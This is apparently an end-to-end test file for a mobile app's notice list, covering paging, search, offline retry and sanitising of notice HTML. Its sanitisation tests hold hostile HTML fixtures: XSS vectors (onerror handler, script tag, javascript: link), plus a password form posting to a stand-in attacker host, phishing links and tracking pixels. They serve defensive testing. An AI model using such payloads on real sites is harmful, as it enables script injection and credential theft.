/*
 * Exercises the notice list and its detail window: loading newer and older pages, searching,
 * opening, trying again after a failed load, and showing a notice's HTML. Where a test needs
 * content of its own, it scripts a single reply of the list call beforehand and lets the app fetch
 * it in the normal way. The HTML tests then look at the result from several sides: the markup left
 * in the notice, the page's address and windows, and the requests that went out.
 */
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { baseUrl, browserPerFile, drag, loginToHome, openFromPersonalCentre, phone, pullDownByTouch, REFUSED_HANDLERS, REFUSED_STYLES, scriptReply, serverLog, swipeUp, topWindow } from './support'

const browser = browserPerFile()

// The notices are reached from the personal centre's row 通知消息.
async function openNotices(page: Page): Promise<void> {
  // The list is fetched on the way in, so a scripted reply has to be in place before this is
  // called. Waiting for a card keeps the callers from counting an empty list.
  await loginToHome(page, 'chenjing')
  await openFromPersonalCentre(page, '通知消息')
  await topWindow(page).locator('.notice-card').first().waitFor()
}

/**
 * Looks in whichever window is in front. While a notice is open that is the detail window, so the
 * list's cards can be counted only after going back.
 */
const cards = (page: Page) => topWindow(page).locator('.notice-card')

describe('notices', () => {
  it('pulled down for newer ones, paged to the end, searched by title and opened', async () => {
    const { page, done } = await phone(browser())
    await openNotices(page)
    expect(await cards(page).count()).toBe(10)
    await expect.poll(() => cards(page).first().textContent()).toContain('关于召开重点项目推进调度会的通知（3）')
    // The computed colour is read, not a class name, so the check also covers the style being
    // applied.
    expect(await topWindow(page).locator('.notice-card__unread').first().evaluate((e) => getComputedStyle(e).color)).toBe('rgb(229, 57, 53)')

    // A notice that arrived meanwhile comes on top with a pull-down.
    const fresh = { id: 'tz0900', title: '紧急通知：防汛值班', sendTime: '2024-06-01 08:00', content: '<p>请立即到岗。</p>', readFlag: '0' }
    // The list travels as a JSON string inside the reply. One new notice on top of ten gives the
    // eleven expected below, and `times: 1` leaves the later pages to the server's own data.
    await scriptReply('/f/sms/list', { reply: { list: JSON.stringify([fresh]), pageSize: 10 }, times: 1 })
    await pullDownByTouch(page)
    await expect.poll(() => cards(page).first().textContent()).toContain('紧急通知：防汛值班')
    expect(await cards(page).count()).toBe(11)

    // Scrolling to the end asks for older pages until a short one ends paging.
    for (const expected of [21, 26]) {
      // The first swipe adds a full page of ten, 11 + 10 = 21. The second adds five, which is
      // fewer than a page and so ends the paging at 26.
      await swipeUp(page)
      await expect.poll(() => cards(page).count()).toBe(expected)
    }
    await topWindow(page).getByText('没有更多数据了').waitFor()
    // A newer pull is type 2 and carries the id at the top of the list; the first load has none.
    // An older pull is type 1 and carries the id at the bottom: ten notices from tz0025 down end
    // at tz0016, ten more at tz0006.
    const pulls = (await serverLog()).filter((r) => r.path === '/f/sms/list').map((r) => Object.fromEntries(r.fields))
    expect(pulls.map((f) => [f.type, f.id ?? ''])).toEqual([
      ['2', ''],
      ['2', 'tz0025'],
      ['1', 'tz0016'],
      ['1', 'tz0006'],
    ])

    const box = topWindow(page).getByPlaceholder('通知消息标题')
    await box.fill('调度会')
    await box.press('Enter')
    await expect.poll(() => cards(page).count()).toBe(3)
    // The search takes the focus out of the box, which on a phone also puts the keyboard away.
    expect(await box.evaluate((e) => e === document.activeElement)).toBe(false)

    await cards(page).nth(1).click()
    const detail = page.locator('[data-window-id="tzxx_info"]:visible')
    await detail.getByText('通知消息详情').waitFor()
    await detail.getByText('关于召开重点项目推进调度会的通知（2）').waitFor()
    await detail.getByText('请提前准备本单位项目进展情况汇报材料。').waitFor()
    // Opening a notice reports it as read, once and for this user. It is polled because the report
    // may reach the log after the text is on screen.
    await expect.poll(async () => (await serverLog()).filter((r) => r.path === '/f/sms/updateStat').map((r) => r.fields)).toEqual([
      [
        ['id', 'tz0013'],
        ['userId', 'u1005'],
      ],
    ])
    await page.keyboard.press('Escape')
    await detail.waitFor({ state: 'hidden' })
    // Three and not 26: going back keeps the search result.
    expect(await cards(page).count()).toBe(3)
    await done()
  })

  it('shows a notice’s HTML without its scripts, handlers or script links', async () => {
    // The browser logs an error for each inline handler it refuses, so these are announced as
    // expected.
    const { page, done } = await phone(browser(), { expectedErrors: REFUSED_HANDLERS })
    // Each way of running script sets a different number, so the one check on `__pwned` covers
    // them all and its value would tell which one ran.
    const hostile = {
      id: 'tz0901',
      title: '含外部内容的通知',
      sendTime: '2024-06-02 09:00',
      content: '<p>正文<b>加粗</b></p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">链接</a><iframe src="/"></iframe>',
      readFlag: '0',
    }
    await scriptReply('/f/sms/list', { reply: { list: JSON.stringify([hostile]), pageSize: 10 }, times: 1 })
    await openNotices(page)
    await cards(page).first().click()
    const content = page.locator('[data-window-id="tzxx_info"]:visible .rich-text')
    await content.getByText('加粗').waitFor()
    // A `javascript:` address does nothing until it is followed, so the link has to be tapped for
    // the check to mean anything.
    await content.getByText('链接').click()
    const html = await content.innerHTML()
    // Plain formatting has to survive; a notice stripped of all its markup would pass the next
    // check but not this one.
    expect(html).toContain('<b>加粗</b>')
    expect(html).not.toMatch(/onerror|<script|javascript:|<iframe/)
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
    await done()
  })

  it('after a first load that failed offline, a pull-down from anywhere on the empty screen tries again', async () => {
    const { context, page, done } = await phone(browser())
    // Opened once online, so the screen's code is at hand when the connection goes.
    await openNotices(page)
    await page.keyboard.press('Escape')
    const personal = page.locator('[data-window-id="personal"]:visible')
    // Waits until the personal centre is showing again, so the connection is not cut while the
    // notices are still closing.
    await personal.getByRole('button', { name: '退出登录' }).waitFor()

    await context.setOffline(true)
    await personal.locator('[data-row="通知消息"]').click()
    await page.getByText('似乎已断开与互联网的连接').waitFor()
    expect(await cards(page).count()).toBe(0)

    // Far below the search box, near the bottom of the window.
    await context.setOffline(false)
    await drag(page, { x: 187, y: 520 }, 240)
    await cards(page).first().waitFor()
    expect(await cards(page).count()).toBe(10)
    await done()
  })

  // Hostile server HTML, one kind per row. Whatever it holds, the notice shows
  // reading markup only: nothing is asked of another site, no style or form
  // survives, the app around it keeps its looks and nothing leaves the app.
  const OFF = 'http://evil.invalid'
  // Each row is a test name and a payload. Every payload holds a text ending in 标记, which the test
  // waits for to know that the notice has been drawn.
  it.each([
    ['a style element restyling every window', `<p>样式标记</p><style>body, .rt-window { background: rgb(255, 0, 0) !important } .app-header { display: none !important }</style>`],
    ['a box covering the whole app', `<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">覆盖标记</div>`],
    ['a password form posting off-site', `<form action="${OFF}/steal" method="post" style="position:fixed;inset:0;z-index:99999"><p>表单标记</p><input type="password" name="pwd"><button type="submit">登录</button><textarea>x</textarea><select><option>a</option></select></form>`],
    ['links to another site and within the app', `<p>链接标记</p><a href="${OFF}/phish">外站链接</a> <a href="/" target="_top">本站链接</a> <a href="//evil.invalid/x">协议相对链接</a>`],
    ['tracking pictures', `<p>图片标记</p><img src="${OFF}/t.gif"><img src="//evil.invalid/p.gif"><img srcset="${OFF}/s.gif 1x"><picture><source srcset="${OFF}/q.gif"></picture><table background="${OFF}/bg.gif"><tr><td>表</td></tr></table><video src="${OFF}/v.mp4" poster="${OFF}/v.gif"></video>`],
  ])('%s', async (_name, content) => {
    // The page's policy refuses the payload's styles and handlers as they are parsed: that is it working.
    const { context, page, done } = await phone(browser(), { expectedErrors: [...REFUSED_STYLES, ...REFUSED_HANDLERS] })
    const offOrigin: string[] = []
    // Set on the context and not on the page, so a tab opened by a link would be watched too.
    // Requests to other addresses are noted and aborted, so none leaves the machine.
    await context.route('**/*', (route) => {
      const url = route.request().url()
      if (url.startsWith(baseUrl())) return route.continue()
      offOrigin.push(url)
      return route.abort()
    })
    // A picture from the app's own server is added to every payload, to show that pictures as such
    // are kept. Its alt text is how it is found again.
    const notice = { id: 'tz0902', title: '不可信的通知', sendTime: '2024-06-03 09:00', content: `${content}<img src="/xmimg/cstp.jpg" alt="本站图片">`, readFlag: '0' }
    await scriptReply('/f/sms/list', { reply: { list: JSON.stringify([notice]), pageSize: 10 }, times: 1 })
    await openNotices(page)
    await cards(page).first().click()
    const detail = page.locator('[data-window-id="tzxx_info"]:visible')
    const box = detail.locator('.rich-text')
    await box.getByText(/标记$/).waitFor()

    // `all()` takes the links present at that moment without waiting, which is why the text is
    // awaited first. A payload without links simply skips the loop.
    for (const link of await box.locator('a').all()) await link.click()
    // The server's own picture still shows.
    await expect.poll(() => box.locator('img[alt="本站图片"]').evaluate((i: HTMLImageElement) => i.complete && i.naturalWidth > 0)).toBe(true)
    // After the taps the address is unchanged, no second tab exists and the notice is still in
    // front, so none of the links led anywhere.
    expect(page.url()).toBe(`${baseUrl()}/`)
    expect(context.pages()).toHaveLength(1)
    expect(await topWindow(page).getAttribute('data-window-id')).toBe('tzxx_info')
    const html = await box.innerHTML()
    // The first half looks for whole tag names, the second for attributes, which need a space
    // before and an equals sign after. The word 'style' in running text therefore does not match.
    expect(html).not.toMatch(/<(style|form|input|button|textarea|select|video|source|picture)\b|\s(style|class|srcset|background|href|action)=/)
    // The header is where it was and is what a finger on it finds.
    const header = detail.locator('.app-header')
    expect(await header.isVisible()).toBe(true)
    const hit = () =>
      header.evaluate((el) => {
        // Asks the browser what lies topmost at the middle of the header. A box drawn over it
        // would be returned instead, and `contains` would be false even though the header still
        // counts as visible.
        const r = el.getBoundingClientRect()
        return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2))
      })
    // Polled: the window may still be sliding in.
    await expect.poll(hit).toBe(true)
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
    // Checked last, so that requests set off by drawing the notice or by tapping its links are
    // included.
    expect(offOrigin).toEqual([])
    await done()
  })
})
